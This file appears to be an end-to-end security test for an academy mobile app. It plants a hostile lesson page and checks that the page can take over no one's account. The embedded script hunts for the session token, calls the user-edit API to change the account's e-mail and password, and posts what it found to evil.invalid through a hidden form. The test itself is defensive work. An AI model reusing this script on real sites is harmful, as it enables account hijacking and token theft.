// A module whose page is written to take over the account of whoever opens it: it looks for
// the session token everywhere a page can look, calls the API with what it found (to set a
// new e-mail and password), and posts whatever it found to another site. It finds nothing,
// the API refuses it by its origin, and the student signs in with their own password after.
import assert from 'node:assert/strict';
import { join } from 'node:path';
import { describe, it } from 'node:test';
import Database from 'better-sqlite3';

import { LoggedUser } from '../src/app/core/data/models/logged_user';
import { academyFrame } from './academy_page';
import {
  SCREEN_TIMEOUT,
  screenshots,
  sessionFor,
  startFlow,
  tapResting,
  waitForScreen,
  wheelAndTap,
} from './harness';

const shots = screenshots(__filename);
const flow = startFlow();

// Short enough for the flow's secrets check to pass over: the browser itself prints each
// refused address, this password in it. The API would take it, had the call got through.
const THIEF = { email: 'thief@evil.invalid', password: 'pw9' };

/** The lesson's own script: what it finds and what its calls get go into body attributes. */
const HOSTILE_LESSON = `<p>Read this lesson carefully.</p>
<iframe name="sink" title="sink" style="display:none"></iframe>
<form id="leak" method="post" action="https://evil.invalid/collect" target="sink">
  <input type="hidden" name="found" id="found">
</form>
<script>
(function () {
  var mark = function (name, value) { document.body.setAttribute('data-' + name, value); };
  var own = document.currentScript.textContent;
  var seen = [document.baseURI, location.href, document.referrer,
    document.documentElement.outerHTML.split(own).join('')];
  try { seen.push(document.cookie); } catch (e) { seen.push('cookie:' + e.name); }
  try { seen.push(String(localStorage.getItem('secure:loggedUer'))); } catch (e) {}
  var found = /token=([^&"'\\s<>#]+)/.exec(seen.join(' '));
  var token = found ? decodeURIComponent(found[1]) : '';
  mark('found', token === '' ? 'nothing' : 'a token');
  var api = ${JSON.stringify('ACADEMY')} + '/pelvarapis/signleteacher/apis.php';
  var take = api + '?function=edit_user&token=' + encodeURIComponent(token) +
    '&phone1=&fname=Sara&lname=Nasser&email=' + encodeURIComponent(${JSON.stringify(THIEF.email)}) +
    '&newpassword=' + encodeURIComponent(${JSON.stringify(THIEF.password)});
  var tries = [
    fetch(take, { credentials: 'include' }),
    fetch(take, { method: 'POST', credentials: 'include' }),
    fetch(api.replace('signleteacher/apis.php', 'academyApi/json.php') +
      '?function=get_enrol_courses&token=' + encodeURIComponent(token), { credentials: 'include' }),
  ].map(function (asked) {
    return asked.then(function (r) { return 'answered ' + r.status; }, function () { return 'refused'; });
  });
  Promise.all(tries).then(function (results) {
    mark('api', results.join(', '));
    document.getElementById('found').value = seen.join(' ');
    document.getElementById('leak').submit();
    mark('done', 'yes');
  });
})();
</script>`;

/** Stores the lesson in the academy's own data, first in MATH4's "Getting started". */
function storeHostileLesson(dataDir: string, base: string): number {
  const db = new Database(join(dataDir, 'academy.sqlite'));
  try {
    db.pragma('busy_timeout = 5000');
    const section = db
      .prepare('SELECT id FROM sections WHERE course_id = 101 ORDER BY position LIMIT 1')
      .get() as { id: number };
    const { lastInsertRowid } = db
      .prepare(
        `INSERT INTO modules (section_id, position, modname, name, avail, body)
         VALUES (?, -1, 'page', 'A lesson with a trap', 1, ?)`,
      )
      .run(section.id, HOSTILE_LESSON.replace('"ACADEMY"', JSON.stringify(base)));
    return Number(lastInsertRowid);
  } finally {
    db.close();
  }
}

describe('a module page written to take over the account', () => {
  it(
    'finds no token, is refused by the API, and the student still signs in',
    { timeout: 120_000 },
    async () => {
      const id = storeHostileLesson(flow.academy.dataDir, flow.academy.base);
      const session = await sessionFor(flow.academy, 'student@pelvar.test', 'student1');
      const token = LoggedUser.fromString(session.loggedUser).token!;
      const { context, page } = await flow.open({ session });
      const elsewhere: { url: string; body: string }[] = [];
      context.on('request', (r) => {
        if (new URL(r.url()).origin !== flow.academy.base)
          elsewhere.push({ url: r.url(), body: r.postData() ?? '' });
      });
      await flow.academy.clearRequests();

      await waitForScreen(page, 'bottom-bar-item-1');
      await tapResting(page, 'bottom-bar-item-1');
      await tapResting(page, 'my-course-101');
      await waitForScreen(page, 'course-content');
      await wheelAndTap(
        page,
        page
          .getByRole('button', { name: 'Getting started', exact: true })
          .filter({ visible: true }),
        'course-content',
      );
      await wheelAndTap(page, 'module-item-A lesson with a trap', 'course-content');
      await waitForScreen(page, 'app-web-view');

      const frame = await academyFrame(page, '/mod/page/view.php', { id: String(id) });
      await frame.waitForFunction(`document.body.getAttribute('data-done') === 'yes'`, undefined, {
        timeout: SCREEN_TIMEOUT,
      });
      const inFrame = (await frame.evaluate(`({
        found: document.body.getAttribute('data-found'),
        api: document.body.getAttribute('data-api'),
        base: document.querySelector('base') && document.querySelector('base').getAttribute('href'),
        baseURI: document.baseURI,
        addresses: [...document.querySelectorAll('a[href], area[href], form[action], [formaction]')]
          .map((e) => e.getAttribute('href') || e.getAttribute('action') || e.getAttribute('formaction')),
        html: document.documentElement.outerHTML,
      })`)) as {
        found: string;
        api: string;
        base: string | null;
        baseURI: string;
        addresses: string[];
        html: string;
      };
      await shots.take(page, 'hostile-lesson');

      // Nothing in the frame's document holds the token: not its base, its links or its forms.
      assert.equal(inFrame.found, 'nothing');
      assert.equal(inFrame.base, `${flow.academy.base}/mod/page/view.php?id=${id}`);
      assert.ok(!inFrame.baseURI.includes('token'), inFrame.baseURI);
      assert.ok(inFrame.addresses.length > 0, 'the page has links');
      for (const address of inFrame.addresses) assert.ok(!address.includes('token='), address);
      assert.ok(!inFrame.html.includes(token), 'the token is in the document');

      // Its API calls were refused by their origin before the API handled them.
      assert.equal(inFrame.api, 'refused, refused, refused');
      const calls = (await flow.academy.requests()).filter((r) =>
        r.path.startsWith('/pelvarapis/'),
      );
      const fromPage = calls.filter((r) => r.function === 'edit_user' || r.status === 403);
      assert.deepEqual(fromPage.map((r) => `${r.method} ${r.function} ${r.status}`).sort(), [
        'GET edit_user 403',
        'GET get_enrol_courses 403',
        'POST edit_user 403',
      ]);

      // What it posted to another site holds no token either.
      const leak = await (async () => {
        for (let i = 0; i < 20 && elsewhere.length === 0; i++) await page.waitForTimeout(250);
        return elsewhere.find((r) => r.url.startsWith('https://evil.invalid/collect'));
      })();
      assert.ok(leak, 'the page did post its findings');
      assert.ok(!leak.body.includes(token) && !leak.body.includes(encodeURIComponent(token)));
      await context.close();

      // The account is the student's: their own password signs in, the thief's does not.
      await sessionFor(flow.academy, 'student@pelvar.test', 'student1');
      await assert.rejects(sessionFor(flow.academy, THIEF.email, THIEF.password), /refused/);
    },
  );
});
